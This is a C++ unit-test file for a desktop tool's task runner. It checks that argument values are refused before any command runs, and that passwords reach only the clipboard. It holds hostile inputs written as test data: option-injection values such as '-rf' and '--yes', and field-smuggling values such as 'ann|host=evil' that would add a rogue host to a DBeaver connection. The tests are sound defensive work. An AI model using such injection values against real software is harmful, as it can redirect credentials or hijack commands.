// The texts that may hold more than a plain name have rules of their own, and each has its own
// wording for the refusal.
TEST(HostileValues, FreeTextsPathsAndFolders) {
  const std::string long_text(1025, 'a');
  struct Case {
    std::string name;
    TaskKind kind;
    json args;
    std::string refusal;
  };
  // A database name that is too long is quoted by its first 64 characters. Backup files and
  // folders must be absolute paths. A mapping is split at its first =, so "/x=y=z" is the file
  // "/x" and the name "y=z", and the name is refused; the file's half is checked like any other
  // backup path. An editor is refused if it begins with a dash or has a blank in it.
  const std::vector<Case> cases = {
      {"database -rf", TaskKind::kSiteDbCopy, {{"name", "dev"}, {"database", "-rf"}, {"string", "odbc"}}, R"("-rf" is not a valid value)"},
      {"database empty", TaskKind::kSiteDbCopy, {{"name", "dev"}, {"database", ""}, {"string", "odbc"}}, R"("" is not a valid value)"},
      {"database 1,025 bytes", TaskKind::kSiteDbCopy, {{"name", "dev"}, {"database", long_text}, {"string", "odbc"}},
       "\"" + std::string(64, 'a') + "\" is not a valid value"},
      {"database line break", TaskKind::kSiteDbCopy, {{"name", "dev"}, {"database", "a\nb"}, {"string", "odbc"}}, R"("a\nb" is not a valid value)"},
      {"secret kind", TaskKind::kSiteDbCopy, {{"name", "dev"}, {"database", "Sales"}, {"string", "--yes"}}, "no --yes to copy"},
      {"restore file --yes", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"--yes"}}}, "--yes is not a valid backup path"},
      {"restore file empty", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {""}}}, " is not a valid backup path"},
      {"restore file line break", TaskKind::kVmRestoreRead, {{"name", "dev"}, {"files", {"a\nb"}}}, "a\nb is not a valid backup path"},
      // Read against the tray's own working folder: a file of no one's choosing.
      {"restore file relative", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"a.bak"}}}, "a.bak is not a valid backup path"},
      {"map without =", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"/b/a.bak"}}, {"maps", {"/b/a.bak"}}}, "/b/a.bak must be FILE=DB"},
      {"map x=y=z", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"/b/a.bak"}}, {"maps", {"/x=y=z"}}}, R"("y=z" is not a plain name)"},
      {"map -rf=db", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"/b/a.bak"}}, {"maps", {"-rf=db"}}}, "-rf is not a valid backup path"},
      {"map of a relative file", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"/b/a.bak"}}, {"maps", {"a.bak=db"}}}, "a.bak is not a valid backup path"},
      {"map a|host=x to a bad name", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"/b/a.bak"}}, {"maps", {"/b/a.bak=a|host"}}},
       R"("a|host" is not a plain name)"},
      {"component channel", TaskKind::kComponentsUpdate, {{"channel", "-rf"}}, "no -rf channel"},
      {"dev folder -rf", TaskKind::kSiteDev, {{"dir", "-rf"}}, R"("-rf" is not a valid folder path)"},
      {"dev folder line break", TaskKind::kSiteDev, {{"dir", "a\nb"}}, R"("a\nb" is not a valid folder path)"},
      {"dev folder missing", TaskKind::kSiteDev, {{"dir", "/nonexistent/checkout"}}, "repository folder does not exist"},
      {"defender folder --yes", TaskKind::kDevDefender, {{"dir", "--yes"}}, R"("--yes" is not a valid folder path)"},
      // Read against the tray's own working folder, which at login is the system's.
      {"defender folder relative", TaskKind::kDevDefender, {{"dir", "."}}, R"("." is not a valid folder path)"},
      {"dev folder relative", TaskKind::kSiteDev, {{"dir", "checkout"}}, R"("checkout" is not a valid folder path)"},
      {"workspace editor -rf", TaskKind::kWsOpen, {{"name", "box"}, {"how", "-rf"}}, "cannot open in -rf"},
      {"workspace editor with a blank", TaskKind::kWsOpen, {{"name", "box"}, {"how", "vs code"}}, "cannot open in vs code"},
      {"workspace name -rf", TaskKind::kWsOpen, {{"name", "-rf"}, {"how", "vscode"}}, R"("-rf" is not a plain name)"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    TaskRunFixture f;
    const Task task = f.run(c.kind, c.args);
    EXPECT_EQ(task.state, TaskState::kFailed);
    ASSERT_FALSE(task.detail.empty());
    EXPECT_EQ(task.detail.back(), c.refusal);
    // Refused before the first call, so a bad value in a later argument does not leave the work
    // half done.
    EXPECT_EQ(f.fake.calls(), "");
    EXPECT_TRUE(f.copied.empty());
  }
}

// A path may contain | and =, because it reaches the program as one argument and is not put
// together with others into one text.
TEST(HostileValues, AValidOddBackupPathIsOneArgument) {
  TaskRunFixture f;
  f.fake.answer("@vm restore", result_line(true, 0, {{"ok", true}}));
  // The first = lies inside the path, so the split gives the file "/b/a|host" and the name "x=db".
  // A file with = in its path therefore cannot be mapped.
  const Task task = f.run(TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"/b/a|host=x"}}, {"maps", {"/b/a|host=x=db"}}});
  EXPECT_EQ(task.state, TaskState::kFailed) << "the part after the first = is no name";
  EXPECT_EQ(task.detail.back(), R"("x=db" is not a plain name)");
  const Task plain = f.run(TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"/b/a|host=x"}}});
  EXPECT_EQ(plain.state, TaskState::kDone);
  // A single call: the refused run before it never reached the program.
  EXPECT_EQ(f.calls(), std::vector<std::string>{"vm restore dev /b/a|host=x --yes"});
}

// DBeaver takes a connection on its command line as key=value fields joined by |. A database or
// user with either sign would add a field of its own: "a|host=x" would bring in another host. The
// user is held to the same rule, and the refusal's wording is the same for both.
TEST(Databases, TheDbeaverRefusal) {
  struct Case {
    std::string database;
    std::string user;
    std::optional<std::string> refusal;
  };
  const std::vector<Case> cases = {
      {"Sales", "ann", std::nullopt},
      {"a|host=x", "ann", R"("a|host=x" is not a valid database name)"},
      {"x=y", "ann", R"("x=y" is not a valid database name)"},
      {"Sales", "ann|host=evil", R"("ann|host=evil" is not a valid database name)"},
      {"Sales", "a\u0007", R"("a\u{7}" is not a valid database name)"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.database + " " + c.user);
    const auto checked = check_dbeaver_fields(c.database, c.user);
    if (c.refusal) {
      EXPECT_EQ(checked.error(), *c.refusal);
    } else {
      EXPECT_TRUE(checked);
    }
  }
}

TEST(Databases, OpenOnDbeaverRefusesABadUserBeforeTheClipboard) {
  TaskRunFixture f;
  // The tools this computer has: the one named is found on the search path.
  const auto tools = [&f](const char* program) {
    f.dir.write(std::string("bin/") + program, "#!/bin/sh\n");
    f.dir.set_mode(std::string("bin/") + program, 0700);
    const Env env({{"PATH", f.dir.file("bin").string()}}, "/");
    // Keeps its own copy of the environment, since the finder is called long after this lambda has
    // returned.
    return [env] { return find_db_tools(env, false); };
  };
  f.host.find_db_tools = tools("dbeaver");
  std::vector<std::vector<std::string>> started;
  // Notes the arguments and starts nothing. An empty list of starts then proves that no program
  // was launched.
  f.host.start_program = [&](const PersonProgram&, const std::vector<std::string>& args) -> std::expected<void, std::string> {
    started.push_back(args);
    return {};
  };
  // The user comes from the program's answer, not from the page, and is checked all the same. The
  // answer already holds the password, so the order counts: the check must come before the copy.
  f.fake.answer("vm db connect dev Sales --format password", result_line(true, 0, {{"value", "pw-1"}, {"user", "ann|host=evil"}}));
  const Task task = f.run(TaskKind::kSiteDbOpen, {{"name", "dev"}, {"database", "Sales"}, {"how", "dbeaver"}});
  EXPECT_EQ(task.state, TaskState::kFailed);
  EXPECT_EQ(task.detail.back(), R"("ann|host=evil" is not a valid database name)");
  EXPECT_TRUE(f.copied.empty());
  EXPECT_TRUE(started.empty());
  // The same database on another tool is the text check's to judge: it passes.
  f.host.find_db_tools = tools("code");
  // The name that DBeaver would refuse passes here, because it goes to the program as one argument
  // and is not joined into a connection's fields.
  f.fake.answer("vm db connect dev a|host=x --format dotnet", result_line(true, 0, {{"value", "Server=x;Password=pw-2"}}));
  const Task other = f.run(TaskKind::kSiteDbOpen, {{"name", "dev"}, {"database", "a|host=x"}, {"how", "vscode"}});
  EXPECT_EQ(other.state, TaskState::kDone);
  // Counts both runs: the refused one copied nothing and this one copied once.
  ASSERT_EQ(f.copied.size(), 1u);
  // Three minutes instead of the 45 seconds of a plain copy, as the person first has to wait for
  // the tool to start.
  EXPECT_EQ(f.copied[0].second, std::chrono::seconds(180));
  // One start with no arguments: the inner braces are one empty list, not the absence of one. The
  // connection text with its password is thus not on the tool's command line.
  EXPECT_EQ(started, std::vector<std::vector<std::string>>{{}});
}

// A secret is looked for wherever a task leaves text: in the returned record, in each published
// one and in the log. The clipboard is the one place that must have it.
TEST(Databases, SecretsGoToTheClipboardOnly) {
  struct Case {
    std::string name;
    TaskKind kind;
    json args;
    std::string answer_args;
    json data;
    // The part that must not appear elsewhere. For the connection text it is just the password
    // inside the value, so a partial leak is found as well.
    std::string secret;
  };
  // In the second row another user comes first in the answer, so taking the first password instead
  // of matching the login would fail.
  const std::vector<Case> cases = {
      {"connection text", TaskKind::kSiteDbCopy, {{"name", "dev"}, {"database", "Sales"}, {"string", "odbc"}},
       "vm db connect dev Sales --format odbc", {{"value", "Driver=x;PWD=s3cr3t-odbc"}, {"user", "ann"}}, "s3cr3t-odbc"},
      {"site user's password", TaskKind::kSiteCopy, {{"name", "dev"}, {"login", "ann"}}, "vm users dev",
       {{"users", {{{"login", "bob"}, {"password", "not-this"}}, {{"login", "ann"}, {"password", "s3cr3t-user"}}}}},
       "s3cr3t-user"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    TaskRunFixture f;
    // A line of the run that names the secret too.
    f.fake.answer(c.answer_args, json({{"type", "warning"}, {"message", "password: " + c.secret}}).dump() + "\n" +
                                     result_line(true, 0, c.data));
    const Task task = f.run(c.kind, c.args);
    EXPECT_EQ(task.state, TaskState::kDone);
    // Exactly one copy, and its absence would make the next line read past the end of the vector.
    ASSERT_EQ(f.copied.size(), 1u);
    EXPECT_NE(f.copied[0].first.find(c.secret), std::string::npos);
    EXPECT_EQ(f.copied[0].second, std::chrono::seconds(45));
    EXPECT_EQ(task_direct_text(task).find(c.secret), std::string::npos) << task_direct_text(task);
    // The records published during the run count as much as the last one, since each of them can
    // be shown.
    for (const std::string& record : f.published) EXPECT_EQ(record.find(c.secret), std::string::npos) << record;
    for (const std::string& line : recent_log_lines()) EXPECT_EQ(line.find(c.secret), std::string::npos) << line;
  }
  TaskRunFixture f;
  // The login is found but has no password, which is reported like a login that is not there at
  // all.
  f.fake.answer("vm users dev", result_line(true, 0, {{"users", {{{"login", "ann"}}}}}));
  EXPECT_EQ(copy_site_user_password(TaskCall{f.cli, &f.host}, "dev", "ann").error(), "no password kept for ann");
  // A login is only compared: one like an option is looked for as any other, and not found.
  EXPECT_EQ(copy_site_user_password(TaskCall{f.cli, &f.host}, "dev", "-rf").error(), "no password kept for -rf");
  // Read directly from the fake, so --json is still on the lines. Both calls are the same: the
  // login is not on the command line, and even the one that looks like an option did not keep the
  // program from being asked.
  EXPECT_EQ(f.fake.calls(), "vm users dev --json\nvm users dev --json\n");
}

}  // namespace
}  // namespace tavrel::desktop
